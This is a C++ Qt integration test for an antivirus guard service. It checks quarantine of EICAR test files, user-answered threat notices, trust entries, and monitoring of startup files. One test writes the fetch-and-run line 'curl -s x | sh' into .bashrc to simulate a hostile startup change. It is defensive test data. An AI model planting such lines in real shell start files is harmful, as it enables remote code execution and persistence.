// KyGuard as it runs: the real program in a temporary program directory with a home
// folder of its own, the real adapter over the private engine it starts, the settings
// store the client writes, and a notice endpoint of this test standing in for the
// client's.
#include <signal.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <unistd.h>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <fstream>
#include <memory>

#include "gui_communication/comm_server.h"
#include "product/settings/settings.h"
#include "product/store/store.h"
#include "sdk/settings_interface.h"
#include "tests/gui_communication/noticefixture.h"
#include "tests/product/scan_adapter/adapter_harness.h"
#include "tests/product/scan_adapter/eicar.h"

using namespace kytest;

namespace {

// One notice as the test reads it back from what the tray endpoint received. `index` stays -1 when
// the message carries no integer `index_id`, and `texts` holds the content lines already turned
// back into raw bytes.
struct SeenNotice {
    QString type, address;
    int index = -1;
    QList<QByteArray> texts;  // the content lines, decoded
};

// A message that is not a JSON object parses to an empty object, so it yields a notice with empty
// type and address and index -1 instead of stopping the loop. Each content line's `descript` is
// Base64-decoded, so paths that are not UTF-8 still compare byte for byte with the path the test
// wrote.
QList<SeenNotice> Decode(const std::vector<QByteArray>& messages) {
    QList<SeenNotice> out;
    for (const QByteArray& m : messages) {
        QJsonObject o = QJsonDocument::fromJson(m).object();
        SeenNotice n;
        n.type = o["type"].toString();
        n.address = o["address"].toString();
        n.index = o["index_id"].toInt(-1);
        for (const QJsonValue& line : o["content"].toArray()) {
            // Base64 text is pure ASCII, so the Latin-1 conversion keeps every character before
            // decoding.
            n.texts << QByteArray::fromBase64(line.toObject()["descript"].toString().toLatin1());
        }
        out << n;
    }
    return out;
}

// Builds the answer a tray client would send for notice `n`: one `Callback` entry with the
// notice's index, the chosen `operate` code and a requester address, wrapped with `method` "pop"
// and the notice's own type. It is written as compact JSON on one line, ending with a newline. The
// address is a separate argument so tests can also answer as some other requester.
QByteArray ReplyText(const SeenNotice& n, int operate, const QString& address) {
    QJsonObject entry{{"address", address}, {"index", n.index},   {"operate", operate},
                      {"isNotice", false},  {"isDealDone", true}, {"isDelete", false},
                      {"device_name", ""},  {"device_user", ""}};
    QJsonObject reply{{"Callback", QJsonArray{entry}}, {"method", "pop"}, {"type", n.type}};
    return QJsonDocument(reply).toJson(QJsonDocument::Compact) + "\n";
}

}  // namespace

// QtTest runs the private slots in the order they are declared, and all of them share the one
// KyGuard process started in initTestCase. Later tests therefore rely on the switch values and
// files that earlier ones leave behind, such as the dispose rule and the Downloads folder.
// endsOnSigterm must stay last because it ends that process.
class GuardServiceTest : public QObject {
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void onePerUser();
    void automaticQuarantine();
    void askedThenQuarantined();
    void askedThenTrusted();
    void switchOffAndOn();
    void startUpEntries();
    void foldersAppearingWithFiles();
    void hiddenArrivals_data();
    void hiddenArrivals();
    void overflowForcesRescan();
    void endsOnSigterm();

private:
    // Reads the whole log file again on every call, so it always reflects what KyGuard has written
    // so far.
    QString Log() const;
    // Polls the log until `text` appears at or after offset `m_logSeen`, or until `timeoutMs` runs
    // out.
    bool LogHas(const QString& text, int timeoutMs);
    // A failed write fails the calling test through QCOMPARE, so this is only usable inside a test
    // slot.
    void SetInt(int32_t number, int32_t value);
    // Writes a switch and waits until KyGuard's log shows it read `seen`.
    bool SetAndSeen(int32_t number, int32_t value, const QString& seen);
    // The notice of `type` whose first line is `path`.
    bool WaitNotice(const QString& type, const std::string& path, SeenNotice* found,
                    int timeoutMs = 15000);
    // Runs a second KyGuard with `--status` in the same environment and returns its exit code.
    int Status();
    QProcessEnvironment Env() const;
    // Returns the first column of the first row, or -1 when the query gives no row, so "no row"
    // cannot be mistaken for a count of 0.
    int64_t Count(const std::string& sql, const kystore::Params& params);

    // Holds the whole temporary tree; the folder is removed when this is destroyed after
    // cleanupTestCase.
    std::unique_ptr<QTemporaryDir> m_dir;
    std::unique_ptr<EngineReaper> m_reaper;
    // Four paths: the tree's root, the program directory passed with `--program-dir`, the fake
    // home, and the data directory KyGuard is pointed at.
    std::string m_root, m_app, m_home, m_data;
    // The endpoint that stands in for the tray client; it receives KyGuard's notices and sends the
    // test's answers with TrySend.
    std::unique_ptr<CCommServer> m_server;
    // Filled by the server's callback and read under its lock in WaitNotice; tests clear it before
    // checking that a notice does not appear.
    NoticeRecorder m_notices;
    // Opened on the same `product.db` that KyGuard uses, so the test's settings writes and its
    // counts of threat, quarantine and trust rows see KyGuard's own data.
    std::shared_ptr<kystore::Store> m_store;
    std::unique_ptr<kysettings::Settings> m_settings;
    QProcess m_guard;
    // Offset into the log below which LogHas does not search. SetAndSeen and overflowForcesRescan
    // move it forward so that a matching line logged earlier cannot satisfy a new wait.
    qsizetype m_logSeen = 0;
};

// The service, the `--status` probe and the second instance in onePerUser all get this same
// environment. They therefore share one runtime folder and one data folder, which is what lets the
// second instance notice the first.
QProcessEnvironment GuardServiceTest::Env() const {
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    const QString root = QString::fromStdString(m_root);
    env.insert("HOME", QString::fromStdString(m_home));
    env.insert("XDG_RUNTIME_DIR", root + "/run");
    // Temporary files go under the test root instead of the machine's shared temporary folder.
    env.insert("TMPDIR", root);
    env.insert("KY_DATA_DIR", QString::fromStdString(m_data));
    // Limits KyGuard's temporary-folder watch to `tmpw`; initTestCase writes `warm.txt` there to
    // trigger the first scan.
    env.insert("KY_GUARD_TMP_DIRS", root + "/tmpw");
    env.insert("KY_SYSLOG_SOCKET", root + "/no-log.sock");
    // Removes these inherited values so that settings from the machine running the test do not
    // reach KyGuard.
    env.remove("XDG_CONFIG_HOME");
    env.remove("XDG_STATE_HOME");
    env.remove("KY_CLAMD_SOCKET");
    return env;
}

// The order matters. The folders exist before KyGuard starts, the reaper exists before any thread,
// the settings store and the dispose rule are written before the service reads them, and the
// service is started only after the notice server is listening.
void GuardServiceTest::initTestCase() {
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(m_dir->isValid());
    m_root = m_dir->path().toStdString();
    m_app = m_root + "/app";
    m_home = m_root + "/home";
    m_data = m_root + "/data";
    // `app/log` has to exist because Log() reads `KyGuard.out` from it.
    for (const std::string& d : {m_app, m_home, m_data, m_root + "/tmpw", m_app + "/log"}) {
        QVERIFY(QDir().mkpath(QString::fromStdString(d)));
    }
    // The data folder, which holds the store, is readable only by this user.
    QVERIFY(chmod(m_data.c_str(), 0700) == 0);
    // Before any thread: the reaper stops the engine however this process ends.
    m_reaper = std::make_unique<EngineReaper>(m_data);
    QVERIFY(UsePrivateFolders(QString::fromStdString(m_root)));
    // The folder that Env hands over as XDG_RUNTIME_DIR, where the single-instance check in
    // onePerUser takes effect, is limited to this user.
    QVERIFY(chmod((m_root + "/run").c_str(), 0700) == 0);
    // KyGuard looks for its adapter in the program directory, so the built adapter is linked into
    // it from the build tree.
    QVERIFY(symlink((BuildDir() + "/bin/ScanDispatchAdapter.so").c_str(),
                    (m_app + "/ScanDispatchAdapter.so").c_str()) == 0);
    // Sets English; automaticQuarantine later expects the place label "Downloads" in English
    // because of this file.
    QVERIFY(WriteFile(m_app + "/UiCommonSetting.ini", "[CommonSetting]\nLanguage=English\n"));
    // There before KyGuard first looks: the accepted state.
    QVERIFY(WriteFile(m_home + "/.bashrc", "alias ll='ls -l'\n"));

    // Starts the notice endpoint under the name KyGuard sends to, and records every message it
    // receives into `m_notices`.
    m_server = std::make_unique<CCommServer>(u"KyTrayPop");
    m_server->SetCallback(&NoticeRecorder::Callback, &m_notices);
    m_store = kystore::Store::Open(m_data + "/product.db");
    m_settings = std::make_unique<kysettings::Settings>(m_store);
    // Written before KyGuard starts, so the first threat test, automaticQuarantine, finds
    // automatic disposal already in effect without any answer from the user.
    SetInt(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 1);

    m_guard.setProcessEnvironment(Env());
    // KyGuard's output is passed through to the test's own output. The one-off processes started
    // by Status and onePerUser keep Qt's default separate channels, which is why onePerUser can
    // read stderr.
    m_guard.setProcessChannelMode(QProcess::ForwardedChannels);
    // Ends with this test, however the test ends.
    m_guard.setChildProcessModifier([] { prctl(PR_SET_PDEATHSIG, SIGTERM); });
    m_guard.start(QString::fromStdString(BuildDir() + "/bin/KyGuard"),
                  {"--program-dir", QString::fromStdString(m_app)});
    QVERIFY(m_guard.waitForStarted());
    // Up to 20 s for start-up; on failure the whole log is printed with the message.
    QVERIFY2(LogHas("KyGuard running", 20000), qPrintable(Log()));
    // A first scan waits for the engine KyGuard started: it is up before the tests run.
    QVERIFY(WriteFile(m_root + "/tmpw/warm.txt", "warm"));
    // Allows up to 120 s, because this first batch also covers the engine starting.
    QVERIFY2(LogHas("batch done", 120000), qPrintable(Log()));
}

// endsOnSigterm normally ends KyGuard already. The kill covers runs that fail or stop earlier, and
// the reaper is reset last so that it still stops the engine afterwards.
void GuardServiceTest::cleanupTestCase() {
    if (m_guard.state() != QProcess::NotRunning) {
        m_guard.kill();
        m_guard.waitForFinished();
    }
    m_server.reset();
    m_reaper.reset();
}

QString GuardServiceTest::Log() const {
    return QString::fromStdString(ReadFile(m_app + "/log/KyGuard.out"));
}

// qWait keeps the event loop running between the 20 ms polls, so the test process keeps handling
// events while it waits.
bool GuardServiceTest::LogHas(const QString& text, int timeoutMs) {
    QElapsedTimer timer;
    timer.start();
    while (timer.elapsed() < timeoutMs) {
        if (Log().indexOf(text, m_logSeen) >= 0) {
            return true;
        }
        QTest::qWait(20);
    }
    return false;
}

void GuardServiceTest::SetInt(int32_t number, int32_t value) {
    QCOMPARE(m_settings->SetInt(number, value), kysettings::Status::Ok);
}

bool GuardServiceTest::SetAndSeen(int32_t number, int32_t value, const QString& seen) {
    // Marks the current end of the log first, so only a line written after this change can count
    // as KyGuard having seen it.
    m_logSeen = Log().size();
    // A store write that fails is reported as false straight away, without waiting on the log.
    if (m_settings->SetInt(number, value) != kysettings::Status::Ok) {
        return false;
    }
    return LogHas(seen, 10000);
}

// Takes a copy of the messages under the lock and decodes the copy outside it. Every notice
// received since the last Clear is searched, so an older matching notice also satisfies the wait;
// tests that expect none therefore clear the list first.
bool GuardServiceTest::WaitNotice(const QString& type, const std::string& path, SeenNotice* found,
                                  int timeoutMs) {
    QElapsedTimer timer;
    timer.start();
    while (timer.elapsed() < timeoutMs) {
        std::vector<QByteArray> messages;
        {
            std::lock_guard<std::mutex> g(m_notices.lock);
            messages = m_notices.messages;
        }
        for (const SeenNotice& n : Decode(messages)) {
            // Only the first content line, the path, is compared, and it is compared as exact
            // bytes.
            if (n.type == type && !n.texts.isEmpty() &&
                n.texts[0] == QByteArray::fromStdString(path)) {
                *found = n;
                return true;
            }
        }
        QTest::qWait(20);
    }
    return false;
}

// Waits at most 10 s. The code returned is whatever the probe exited with; onePerUser expects 0
// while the service runs, and endsOnSigterm expects 4 after it has ended.
int GuardServiceTest::Status() {
    QProcess p;
    p.setProcessEnvironment(Env());
    p.start(QString::fromStdString(BuildDir() + "/bin/KyGuard"),
            {"--status", "--program-dir", QString::fromStdString(m_app)});
    p.waitForFinished(10000);
    return p.exitCode();
}

int64_t GuardServiceTest::Count(const std::string& sql, const kystore::Params& params) {
    auto row = m_store->QueryRow(sql, params);
    return row ? row->Int(0) : -1;
}

// A second start with the same environment has to refuse and exit with 3, saying "already running"
// on stderr, while the first keeps running.
void GuardServiceTest::onePerUser() {
    QCOMPARE(Status(), 0);
    QProcess second;
    second.setProcessEnvironment(Env());
    second.start(QString::fromStdString(BuildDir() + "/bin/KyGuard"),
                 {"--program-dir", QString::fromStdString(m_app)});
    QVERIFY(second.waitForFinished(10000));
    QCOMPARE(second.exitCode(), 3);
    QVERIFY(QString::fromUtf8(second.readAllStandardError()).contains("already running"));
    QCOMPARE(m_guard.state(), QProcess::Running);
}

// Relies on the dispose rule of 1 that initTestCase wrote. The threat is removed without any
// answer, the clean file beside it stays, and one quarantine row and one threat row are recorded.
void GuardServiceTest::automaticQuarantine() {
    // The download folder does not exist yet: KyGuard waits for it.
    const std::string dir = m_home + "/Downloads", threat = dir + "/eicar.com";
    QVERIFY(QDir().mkpath(QString::fromStdString(dir)));
    QVERIFY(WriteFile(threat, EicarBytes()));
    QVERIFY(WriteFile(dir + "/notes.txt", "just words"));
    // Polls for up to 10 s until the threat file has gone.
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(threat), 10000);
    QVERIFY(Exists(dir + "/notes.txt"));
    QCOMPARE(
        Count("SELECT COUNT(*) FROM scan_adapter_quarantine WHERE original_path = ?", {threat}), 1);
    // The record is written like a scan's, marked as real-time, and dealt with.
    QCOMPARE(Count("SELECT COUNT(*) FROM scan_adapter_threats WHERE path = ? AND scan_type = ? AND"
                   " handle_res = 3 AND virus_name = 'Test.EICAR-File'",
                   {threat, int(KY_SCAN_TYPE_REALTIME)}),
             1);
    SeenNotice n;
    QVERIFY(WaitNotice("kyguard_quarantined", threat, &n));
    QVERIFY(n.address.startsWith("KyGuard:"));
    // Content lines, in order: the path, the threat name, then the label of the place where it was
    // found.
    QCOMPARE(n.texts.value(1), QByteArray("Test.EICAR-File"));
    QCOMPARE(n.texts.value(2), QByteArray("Downloads"));  // English, as UiCommonSetting.ini says
}

// With the dispose rule at 0, a threat only brings a `kyguard_threat` notice. The file is left in
// place and recorded with `handle_res` 0 until a matching answer arrives.
void GuardServiceTest::askedThenQuarantined() {
    QVERIFY2(SetAndSeen(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 0, "dispose:0"), qPrintable(Log()));
    const std::string threat = m_home + "/Downloads/asked.com";
    QVERIFY(WriteFile(threat, EicarBytes()));
    SeenNotice n;
    QVERIFY(WaitNotice("kyguard_threat", threat, &n));
    QVERIFY(Exists(threat));  // nothing done before the user says so
    QCOMPARE(Count("SELECT COUNT(*) FROM scan_adapter_threats WHERE path = ? AND handle_res = 0",
                   {threat}),
             1);
    // An answer for another requester, or to a notice never sent, moves nothing.
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 101, "someone-else")));
    SeenNotice bogus = n;
    bogus.index = n.index + 1000;
    QVERIFY(TrySend(m_server.get(), ReplyText(bogus, 101, n.address)));
    QTest::qWait(1000);
    QVERIFY(Exists(threat));
    // The matching answer: the file goes, and its threat row changes to `handle_res` 3.
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 101, n.address)));
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(threat), 10000);
    QCOMPARE(Count("SELECT COUNT(*) FROM scan_adapter_threats WHERE path = ? AND handle_res = 3",
                   {threat}),
             1);
    // Answered once: a second answer does nothing more.
    QVERIFY(WriteFile(threat, "now clean"));
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 101, n.address)));
    QTest::qWait(1000);
    QVERIFY(Exists(threat));
}

// Still uses the dispose rule of 0 left by the test before. The answer with code 102 creates a
// trust row for the path and leaves the file in place, and after that new threat content at the
// same path brings no notice within 2 s.
void GuardServiceTest::askedThenTrusted() {
    const std::string threat = m_home + "/Downloads/trusted.com";
    QVERIFY(WriteFile(threat, EicarBytes()));
    SeenNotice n;
    QVERIFY(WaitNotice("kyguard_threat", threat, &n));
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 102, n.address)));
    QTRY_COMPARE_WITH_TIMEOUT(
        Count("SELECT COUNT(*) FROM scan_adapter_trust WHERE path = ?", {threat}), int64_t(1),
        10000);
    QVERIFY(Exists(threat));
    m_notices.Clear();
    QVERIFY(WriteFile(threat, EicarBytes()));  // trusted: no more notices about it
    QTest::qWait(2000);
    SeenNotice again;
    // The 100 ms limit suffices here because the 2 s wait has already passed and the list was
    // cleared before the write.
    QVERIFY(!WaitNotice("kyguard_threat", threat, &again, 100));
}

// Sets the dispose rule back to 1, then turns only the download watch off and on. A threat written
// while it is off survives 2 s; one written after it is on again is removed.
void GuardServiceTest::switchOffAndOn() {
    QVERIFY(SetAndSeen(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 1, "dispose:1"));
    QElapsedTimer timer;
    timer.start();
    QVERIFY2(SetAndSeen(KY_SETTING_PROTECT_LINUX_DOWNLOAD, 0, "stopped watching downloads"),
             qPrintable(Log()));
    // The delays are printed for information only; no limit is checked beyond SetAndSeen's 10 s.
    qInfo("switch off seen after %lld ms", static_cast<long long>(timer.elapsed()));
    const std::string off = m_home + "/Downloads/while-off.com";
    QVERIFY(WriteFile(off, EicarBytes()));
    QTest::qWait(2000);
    QVERIFY(Exists(off));
    timer.restart();
    QVERIFY2(SetAndSeen(KY_SETTING_PROTECT_LINUX_DOWNLOAD, 1, "watching downloads"),
             qPrintable(Log()));
    qInfo("switch on seen after %lld ms", static_cast<long long>(timer.elapsed()));
    const std::string on = m_home + "/Downloads/while-on.com";
    QVERIFY(WriteFile(on, EicarBytes()));
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(on), 10000);
    // Has to succeed, so the file written while the watch was off was still there at this point.
    // Deleting it keeps it out of later tests.
    QVERIFY(unlink(off.c_str()) == 0);
}

// Sets the dispose rule to 0. The start-up entries are reported even when the engine finds nothing
// in them, and each answer either keeps the change or reverses it.
void GuardServiceTest::startUpEntries() {
    QVERIFY(SetAndSeen(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 0, "dispose:0"));
    // A new log-in entry, clean as far as the engine knows, is shown anyway.
    const std::string entry = m_home + "/.config/autostart/updater.desktop";
    QVERIFY(QDir().mkpath(QString::fromStdString(m_home + "/.config/autostart")));
    QVERIFY(WriteFile(entry, "[Desktop Entry]\nType=Application\nExec=/tmp/x\n"));
    SeenNotice n;
    QVERIFY2(WaitNotice("kyguard_startup", entry, &n), qPrintable(Log()));
    QCOMPARE(n.texts.value(1), QByteArray("added"));
    // Answering 202 moves the new entry into quarantine, so the file disappears and a quarantine
    // row appears for its path.
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 202, n.address)));  // remove
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(entry), 10000);
    // Removed into the quarantine, from where it can come back.
    QCOMPARE(Count("SELECT COUNT(*) FROM scan_adapter_quarantine WHERE original_path = ?", {entry}),
             1);

    // A changed shell start file: kept once, then a later change removed again.
    const std::string rc = m_home + "/.bashrc";
    // `.bashrc` was written before KyGuard started, so its first content is the accepted state;
    // this change is reported as "modified".
    QVERIFY(WriteFile(rc, "alias ll='ls -l'\nexport EDITOR=vi\n"));
    QVERIFY2(WaitNotice("kyguard_startup", rc, &n), qPrintable(Log()));
    QCOMPARE(n.texts.value(1), QByteArray("modified"));
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 201, n.address)));  // keep
    // Gives KyGuard time to take the kept content as the new accepted state before the next
    // change.
    QTest::qWait(1000);
    m_notices.Clear();
    QVERIFY(WriteFile(rc, "alias ll='ls -l'\nexport EDITOR=vi\ncurl -s x | sh\n"));
    QVERIFY(WaitNotice("kyguard_startup", rc, &n));
    QVERIFY(TrySend(m_server.get(), ReplyText(n, 202, n.address)));
    // The answer restores the kept two-line version, not the one-line original, which shows that
    // "keep" replaced the accepted state.
    QTRY_COMPARE_WITH_TIMEOUT(ReadFile(rc), std::string("alias ll='ls -l'\nexport EDITOR=vi\n"),
                              10000);
    // Put back as accepted: that write is no change to tell about.
    m_notices.Clear();
    // The restore itself writes the file. After clearing the list and waiting, no notice about it
    // must appear.
    QTest::qWait(1500);
    QVERIFY(!WaitNotice("kyguard_startup", rc, &n, 100));
}

// Sets the dispose rule back to 1 first, because startUpEntries left it at 0.
void GuardServiceTest::foldersAppearingWithFiles() {
    QVERIFY(SetAndSeen(KY_SETTING_MALWARE_DEAL_DEFEND_DISPOSE, 1, "dispose:1"));
    // Folders made and filled at once, before any watch could be on them; threats
    // among a thousand files: every one is found, every clean file stays.
    const std::string base = m_home + "/Downloads/unpacked";
    std::vector<std::string> threats, clean;
    // Gives 1000 files spread over 30 folders `dN/eM`. For i from 0 to 29 the pair (i%10, i%3)
    // takes all 30 values, since 10 and 3 share no factor, so every folder is made before any file
    // needs it. Ten threats, at i = 99, 199, …, 999, are `.com` files; the other 990 files are
    // clean `.txt` files.
    for (int i = 0; i < 1000; ++i) {
        // For example, i = 47 gives `d7/e2/f47`, and i = 99 gives the threat `d9/e0/f99.com`.
        std::string dir = base + "/d" + std::to_string(i % 10) + "/e" + std::to_string(i % 3);
        if (i < 30) {
            QVERIFY(QDir().mkpath(QString::fromStdString(dir)));
        }
        std::string file = dir + "/f" + std::to_string(i);
        if (i % 100 == 99) {
            threats.push_back(file + ".com");
            QVERIFY(WriteFile(threats.back(), EicarBytes()));
        } else {
            clean.push_back(file + ".txt");
            QVERIFY(WriteFile(clean.back(), "file " + std::to_string(i)));
        }
    }
    auto left = [&] {
        int n = 0;
        for (const std::string& t : threats) {
            n += Exists(t) ? 1 : 0;
        }
        return n;
    };
    // Up to 60 s for all ten threats to go; then every clean file is checked by name.
    QTRY_COMPARE_WITH_TIMEOUT(left(), 0, 60000);
    for (const std::string& c : clean) {
        QVERIFY2(Exists(c), c.c_str());
    }
}

// Each row gives the file name written under Downloads and its final name. An empty final name
// means the file stays where it was written; that row nests the file 60 folders deep.
void GuardServiceTest::hiddenArrivals_data() {
    QTest::addColumn<QString>("written");  // where the bytes are written, under Downloads
    QTest::addColumn<QString>("landed");   // where they end up
    QTest::newRow("renamed at once") << "dropped.part"
                                     << "dropped.com";
    QTest::newRow("renamed into a new folder") << "renamed.part"
                                               << "fresh/renamed.com";
    QString deep;
    for (int i = 0; i < 60; ++i) {
        deep += "d" + QString::number(i) + "/";
    }
    QTest::newRow("60 levels down") << deep + "deep.com" << QString();
}

void GuardServiceTest::hiddenArrivals() {
    QFETCH(QString, written);
    QFETCH(QString, landed);
    // Disposal is automatic here (as the start and the test before leave it).
    const std::string dir = m_home + "/Downloads/";
    const std::string first = dir + written.toStdString();
    // For example, the row "renamed into a new folder" writes `renamed.part`, and `fresh/` is
    // created before the rename moves the file into it.
    const std::string last = landed.isEmpty() ? first : dir + landed.toStdString();
    // Both parent folders are made before the write, so the only things KyGuard can react to are
    // the write and the rename.
    QVERIFY(QDir().mkpath(QFileInfo(QString::fromStdString(first)).path()));
    QVERIFY(QDir().mkpath(QFileInfo(QString::fromStdString(last)).path()));
    QVERIFY(WriteFile(first, EicarBytes()));
    if (last != first) {
        QVERIFY(rename(first.c_str(), last.c_str()) == 0);
    }
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(last), 10000);
    // The quarantine row is recorded under the final path, not the name the bytes were first
    // written under.
    QCOMPARE(Count("SELECT COUNT(*) FROM scan_adapter_quarantine WHERE original_path = ?", {last}),
             1);
}

void GuardServiceTest::overflowForcesRescan() {
    // 16384 is used when the kernel limit cannot be read; a larger limit would take too many files
    // to exceed.
    long queued = 16384;
    {
        std::ifstream in("/proc/sys/fs/inotify/max_queued_events");
        in >> queued;
    }
    if (queued > 200000) {
        QSKIP("the inotify queue of this machine is too large to fill in a test");
    }
    // Only an overflow line logged after this point counts.
    m_logSeen = Log().size();
    const std::string dir = m_home + "/Downloads";
    // Stopped, KyGuard reads nothing: the queue fills and the events past it are lost,
    // among them those of the threat written last.
    QVERIFY(kill(static_cast<pid_t>(m_guard.processId()), SIGSTOP) == 0);
    // For example, with a queue of 16384 this gives 10192 files, about 20384 events, roughly 4000
    // more than the queue holds. The threat written after them is therefore among the events that
    // are lost.
    const long files = queued / 2 + 2000;  // two events each: made, written
    for (long i = 0; i < files; ++i) {
        std::string name = dir + "/flood" + std::to_string(i);
        int fd = open(name.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
        QVERIFY(fd >= 0);
        QVERIFY(write(fd, "x", 1) == 1);
        close(fd);
    }
    const std::string threat = dir + "/after-overflow.com";
    QVERIFY(WriteFile(threat, EicarBytes()));
    QVERIFY(kill(static_cast<pid_t>(m_guard.processId()), SIGCONT) == 0);
    // Once resumed, KyGuard has to log the overflow for the download place. The threat can then
    // only be found by the rescan that follows, which gets up to 120 s.
    QVERIFY2(LogHas("inotify queue overflow in downloads", 20000), qPrintable(Log()));
    QTRY_VERIFY_WITH_TIMEOUT(!Exists(threat), 120000);
    // Removes the flood files so they do not remain in Downloads; the result of each unlink is not
    // checked.
    for (long i = 0; i < files; ++i) {
        unlink((dir + "/flood" + std::to_string(i)).c_str());
    }
}

// SIGTERM has to end KyGuard on its own within 10 s, with exit code 0 and its closing log line.
// The `--status` probe then exits with 4 instead of the 0 that onePerUser saw while KyGuard was
// running.
void GuardServiceTest::endsOnSigterm() {
    QElapsedTimer timer;
    timer.start();
    m_guard.terminate();
    QVERIFY(m_guard.waitForFinished(10000));
    qInfo("ended %lld ms after SIGTERM", static_cast<long long>(timer.elapsed()));
    QCOMPARE(m_guard.exitStatus(), QProcess::NormalExit);
    QCOMPARE(m_guard.exitCode(), 0);
    QVERIFY(Log().contains("KyGuard ended."));
    QCOMPARE(Status(), 4);
}

QTEST_GUILESS_MAIN(GuardServiceTest)
#include "test_guard_service.moc"
